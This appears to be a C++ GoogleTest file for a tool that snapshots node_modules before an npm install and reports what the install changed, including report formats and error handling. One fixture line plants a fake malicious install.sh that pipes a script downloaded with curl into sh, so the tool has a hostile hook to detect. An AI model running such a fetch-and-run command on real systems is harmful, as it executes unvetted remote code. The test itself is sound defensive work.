// hook snapshot and hook check through the program: a baseline before, the
// report after, exit code 0 whatever is found, and the baseline rules.
#include <pwd.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <string>
#include <vector>

#include "hook/run.h"
#include "testutil/tempdir.h"
#include "util/hash.h"
#include "util/jsonparse.h"

namespace ravo::hooktest {
namespace {

using testutil::TempDir;

const std::string kFetchRun = "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n";

class HookCheck : public ::testing::Test {
 protected:
  Ran ravo(const std::vector<std::string>& args, const std::vector<std::string>& extraEnv = {}) {
    std::vector<std::string> argv = {RAVO_BINARY};
    argv.insert(argv.end(), args.begin(), args.end());
    std::vector<std::string> env = {"PATH=/usr/bin:/bin", "HOME=" + home_.path(), "TERM=dumb"};
    env.insert(env.end(), extraEnv.begin(), extraEnv.end());
    return runIn(proj_.path(), argv, env);
  }
  void plant() { proj_.write("node_modules/evil/install.sh", kFetchRun); }
  // The baseline of node_modules in the project, where the program keeps it:
  // as root, the password database's home folder.
  std::string baselinePath() const {
    std::string home = home_.path();
    if (::geteuid() == 0) {
      if (const passwd* pw = ::getpwuid(0)) home = pw->pw_dir;
    }
    Hasher h;
    h.Update(proj_.path());
    h.Update(std::string_view("\0", 1));
    h.Update("node_modules");
    return home + "/.ravo/hooks/" + HexEncode(h.Final().substr(0, 6)) + ".json";
  }

  TempDir home_, proj_;
};

// A check with nothing to compare (a fresh clone's first install, a folder
// emptied or removed) never reads as a check that found nothing: one line on
// standard error says why, and --json and --sarif write a document that says
// so. The exit code stays 0, and the snapshot before it stays silent.
TEST_F(HookCheck, NothingToCompareSaysWhy) {
  const std::string said = "ravo: hook check compared nothing: ";
  struct Row {
    std::function<void()> before;
    std::string why;
  } rows[] = {
      {[] {}, "no baseline of node_modules was kept before this check"},
      {[&] {
         proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
         ASSERT_EQ(ravo({"hook", "snapshot"}).all(), "");
         ASSERT_EQ(::unlink(proj_.path("node_modules/ok/index.js").c_str()), 0);
       },
       "node_modules holds no file"},
      {[&] { std::filesystem::remove_all(proj_.path("node_modules")); },
       "node_modules could not be read: stat " + proj_.path("node_modules") + ": no such file or directory"},
  };
  Ran s = ravo({"hook", "snapshot"});
  EXPECT_EQ(s.code, 0) << s.all();
  EXPECT_EQ(s.all(), "");
  for (const Row& r : rows) {
    r.before();
    SCOPED_TRACE(r.why);
    // A page asked for says no verdict, never an earlier check's findings.
    proj_.write("page.html", "an earlier check's page");
    Ran c = ravo({"hook", "check", "--report", "page.html"});
    EXPECT_EQ(c.code, 0);
    EXPECT_EQ(c.out, "");
    EXPECT_EQ(c.err, said + r.why + "\n");
    const std::string page = testutil::readFile(proj_.path("page.html"));
    EXPECT_TRUE(has(page, "<h1>Scan incomplete</h1><p>No verdict is available for this run.</p><p>" + r.why + "</p>"))
        << page;

    Ran j = ravo({"hook", "check", "--json"});
    EXPECT_EQ(j.code, 0);
    EXPECT_EQ(j.err, said + r.why + "\n");
    auto doc = json::Parse(j.out);
    ASSERT_TRUE(doc) << j.out;
    EXPECT_EQ(doc->get("format")->str(), "ravo-diff");
    EXPECT_EQ(doc->get("target")->str(), "node_modules");
    EXPECT_FALSE(doc->get("compared")->boolean());
    EXPECT_EQ(doc->get("why")->str(), r.why);
    EXPECT_EQ(doc->get("verdict"), nullptr) << "no verdict that could read as clean";
    EXPECT_EQ(doc->get("findings"), nullptr);

    Ran l = ravo({"hook", "check", "--sarif"});
    EXPECT_EQ(l.code, 0);
    EXPECT_EQ(l.err, said + r.why + "\n");
    auto log = json::Parse(l.out);
    ASSERT_TRUE(log) << l.out;
    const json::Value& run = log->get("runs")->items().at(0);
    const json::Value& inv = run.get("invocations")->items().at(0);
    EXPECT_FALSE(inv.get("executionSuccessful")->boolean());
    EXPECT_EQ(inv.get("toolExecutionNotifications")->items().at(0).get("message")->get("text")->str(),
              "nothing was compared: " + r.why);
    EXPECT_TRUE(run.get("results")->items().empty());
    EXPECT_EQ(run.get("properties")->get("verdict")->str(), "NOTHING COMPARED");
  }
  const std::string gone = home_.path("gone/page.html");
  Ran c = ravo({"hook", "check", "--report", gone});
  EXPECT_EQ(c.code, 2);
  EXPECT_EQ(c.err, said + rows[2].why + "\nravo: the report page could not be written: open " + gone +
                       ": no such file or directory\n");
}

TEST_F(HookCheck, ReportsWhatChangedAndRecords) {
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  plant();
  Ran c = ravo({"hook", "check", "--record"});
  EXPECT_EQ(c.code, 0) << c.all();
  EXPECT_TRUE(has(c.out, "\n  ravo hook: what the install changed\n\n")) << c.out;
  EXPECT_TRUE(has(c.out, "HEADS UP")) << c.out;
  EXPECT_TRUE(has(c.out, "install.sh")) << c.out;
  // Recorded: the next check compares with it and finds nothing new.
  Ran again = ravo({"hook", "check", "--label", "second"});
  EXPECT_EQ(again.code, 0);
  EXPECT_TRUE(has(again.out, "ravo hook: second")) << again.out;
  EXPECT_FALSE(has(again.out, "HEADS UP")) << again.out;
}

// Every file the same and a file that came and went in a folder: the
// headline says so, as the default run's does, not "0 files changed".
TEST_F(HookCheck, SomethingThatCameAndWentIsTheHeadline) {
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  proj_.write("node_modules/ok/.tmp", "x");
  ASSERT_EQ(::unlink(proj_.path("node_modules/ok/.tmp").c_str()), 0);
  Ran c = ravo({"hook", "check"});
  EXPECT_EQ(c.code, 0) << c.all();
  EXPECT_TRUE(has(c.out, "\nHEADS UP  every file is the same, and a folder held something in between.\n\n  1 folder "
                         "held something that is not there now\n"))
      << c.out;
  EXPECT_FALSE(has(c.out, "0 files changed")) << c.out;
}

TEST_F(HookCheck, RecordWithoutBaselineRecordsAndSaysSo) {
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  Ran first = ravo({"hook", "check", "--record"});
  EXPECT_EQ(first.code, 0);
  EXPECT_EQ(first.out, "");
  EXPECT_EQ(first.err, "ravo: hook check compared nothing: no baseline of node_modules was kept before this check\n");
  plant();
  Ran c = ravo({"hook", "check"});
  EXPECT_TRUE(has(c.out, "install.sh")) << c.all();
}

// The baseline is read while the folder is walked; a baseline that does not
// read ends the check with that said, and --record leaves it as it was.
TEST_F(HookCheck, UnreadableBaselineIsNamedAndKept) {
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  const std::string baseline = baselinePath();
  ASSERT_FALSE(testutil::readFile(baseline).empty()) << baseline;
  plant();
  for (const std::string damaged : {"{\"step\": ", "not json\n", ""}) {
    { std::ofstream(baseline, std::ios::binary | std::ios::trunc) << damaged; }
    Ran c = ravo({"hook", "check", "--record"});
    EXPECT_EQ(c.code, 0) << c.all();
    EXPECT_EQ(c.out, "") << damaged;
    EXPECT_EQ(c.err.rfind("ravo: hook check compared nothing: its baseline could not be read: ", 0), 0u) << c.err;
    EXPECT_EQ(c.err.find('\n'), c.err.size() - 1) << c.err;
    EXPECT_EQ(testutil::readFile(baseline), damaged);
  }
}

// Run as npm's preinstall, a snapshot keeps the baseline the last install
// left. With none, it takes the tree only from an npm that runs the
// preinstall before it fills node_modules (npm 6): npm 7 and later, and an
// installer it does not know, have changed the tree by then.
TEST_F(HookCheck, NpmPreinstallNeverTakesAChangedTree) {
  const std::string pre = "npm_lifecycle_event=preinstall";
  const std::string npm11 = "npm_config_user_agent=npm/11.19.1 node/v20.20.2 linux x64 workspaces/false";
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  plant();  // npm ran the dependency's scripts before the project's preinstall
  ASSERT_EQ(ravo({"hook", "snapshot"}, {pre, npm11}).code, 0);
  Ran c = ravo({"hook", "check"});
  EXPECT_TRUE(has(c.out, "install.sh")) << c.all();

  struct Row {
    std::vector<std::string> env;
    bool takes;
  } rows[] = {
      {{pre, npm11}, false},
      {{pre, "npm_config_user_agent=npm/7.0.0 node/v15.0.0 linux x64"}, false},
      {{pre, "npm_config_user_agent=yarn/1.22.19 npm/? node/v18.19.0 linux x64"}, false},
      {{pre}, false},
      {{pre, "npm_config_user_agent=npm/6.14.18 node/v14.21.3 linux x64"}, true},
      {{"npm_lifecycle_event=prepare", npm11}, true},
  };
  for (const Row& r : rows) {
    SCOPED_TRACE(r.env.back());
    std::filesystem::remove(baselinePath());
    Ran s = ravo({"hook", "snapshot"}, r.env);
    EXPECT_EQ(s.code, 0);
    EXPECT_EQ(s.all(), "");
    EXPECT_EQ(std::filesystem::exists(baselinePath()), r.takes);
  }
  // Outside npm a snapshot takes the tree as it is now.
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  EXPECT_FALSE(has(ravo({"hook", "check"}).out, "install.sh"));
}

TEST_F(HookCheck, JsonWithReportInsideTheFolder) {
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  plant();
  for (int i = 0; i < 2; ++i) {
    Ran c = ravo({"hook", "check", "--json", "--record", "--report", "node_modules/page.html"});
    EXPECT_EQ(c.code, 0) << c.all();
    EXPECT_EQ(c.out.rfind("{\n  \"format\": \"ravo-diff\"", 0), 0u) << c.out;
    EXPECT_FALSE(has(c.out, "page.html")) << c.out;
    EXPECT_FALSE(has(c.all(), "report written")) << c.all();
    EXPECT_EQ(has(c.out, "install.sh"), i == 0) << c.out;
    struct stat st {};
    EXPECT_EQ(::stat(proj_.path("node_modules/page.html").c_str(), &st), 0);
  }
}

TEST_F(HookCheck, Refusals) {
  struct Case {
    std::vector<std::string> args;
    std::string err;
  };
  const std::vector<Case> cases = {
      {{"hook"}, "ravo: hook needs a target: npm, git, snapshot, or check\n"},
      {{"hook", "svn"}, "ravo: hook needs a target: npm, git, snapshot, or check\n"},
      {{"hook", "npm", "--remove", "-x"}, "ravo: unknown option \"-x\"\n"},
      {{"hook", "check", "--json", "--sarif"}, "ravo: options \"--json\" and \"--sarif\" cannot be given together\n"},
      {{"hook", "git", "--into", "x", "extra"}, "ravo: unexpected word \"extra\": ravo hook git takes only options\n"},
  };
  for (const Case& c : cases) {
    Ran r = ravo(c.args);
    EXPECT_EQ(r.code, 2) << c.err;
    // The line, then the usage of a refused command line.
    EXPECT_EQ(r.err.substr(0, r.err.find('\n') + 1), c.err);
  }
  Ran bad = ravo({"hook", "check", "--nope"});
  EXPECT_EQ(bad.code, 2);
  EXPECT_TRUE(has(bad.err, "-record")) << bad.err;
}

TEST_F(HookCheck, SnapshotOutOfTimeSavesNothing) {
  for (int i = 0; i < 50; ++i) proj_.write("node_modules/f" + std::to_string(i) + ".js", "x\n");
  Ran s = ravo({"--budget", "1ns", "hook", "snapshot"});
  EXPECT_EQ(s.code, 0);
  EXPECT_TRUE(has(s.err, "ravo: snapshot incomplete: ")) << s.err;
  EXPECT_TRUE(has(s.err, ". No baseline saved.\n")) << s.err;
  plant();
  Ran c = ravo({"hook", "check"});
  EXPECT_EQ(c.out, "");
  EXPECT_EQ(c.err, "ravo: hook check compared nothing: no baseline of node_modules was kept before this check\n");
}

TEST_F(HookCheck, CoverageFileOfTheCheck) {
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  Ran c = ravo({"hook", "check", "--coverage-out", home_.path("cov.json")});
  EXPECT_EQ(c.code, 0) << c.all();
  EXPECT_TRUE(has(testutil::readFile(home_.path("cov.json")), "\"complete\": true"));
}

// A coverage file that cannot be written never hides what the check found:
// the report and its page come out, the failure is named, and the exit code
// says it.
TEST_F(HookCheck, UnwritableCoverageFileStillReports) {
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  plant();
  const std::string cov = home_.path("gone/cov.json");
  const std::string page = home_.path("page.html");
  Ran c = ravo({"hook", "check", "--coverage-out", cov, "--report", page});
  EXPECT_EQ(c.code, 2) << c.all();
  EXPECT_TRUE(has(c.out, "HEADS UP")) << c.out;
  EXPECT_TRUE(has(c.out, "install.sh")) << c.out;
  EXPECT_EQ(c.err, "ravo: could not write coverage: open " + cov + ": no such file or directory\n");
  // The summary stays; the advice to ask for the file that just failed goes.
  EXPECT_TRUE(has(c.out, "\nCoverage: walk finished; ")) << c.out;
  EXPECT_FALSE(has(c.out, "Use --coverage-out")) << c.out;
  const std::string html = testutil::readFile(page);
  EXPECT_TRUE(has(html, "install.sh")) << "the check's own page, not the incomplete-scan one";
  EXPECT_FALSE(has(html, "Scan incomplete"));

  Ran j = ravo({"hook", "check", "--json", "--coverage-out", cov});
  EXPECT_EQ(j.code, 2) << j.all();
  EXPECT_TRUE(has(j.out, "install.sh")) << j.out;
  EXPECT_TRUE(has(j.err, "ravo: could not write coverage: ")) << j.err;
}

TEST_F(HookCheck, UnwritablePageIsAFailureAfterTheReport) {
  proj_.write("node_modules/ok/index.js", "module.exports = 1;\n");
  ASSERT_EQ(ravo({"hook", "snapshot"}).code, 0);
  plant();
  const std::string page = home_.path("gone/page.html");
  Ran c = ravo({"hook", "check", "--report", page});
  EXPECT_EQ(c.code, 2) << c.all();
  EXPECT_TRUE(has(c.out, "install.sh")) << c.out;
  EXPECT_EQ(c.err, "ravo: the report page could not be written: open " + page + ": no such file or directory\n");
}

}  // namespace
}  // namespace ravo::hooktest
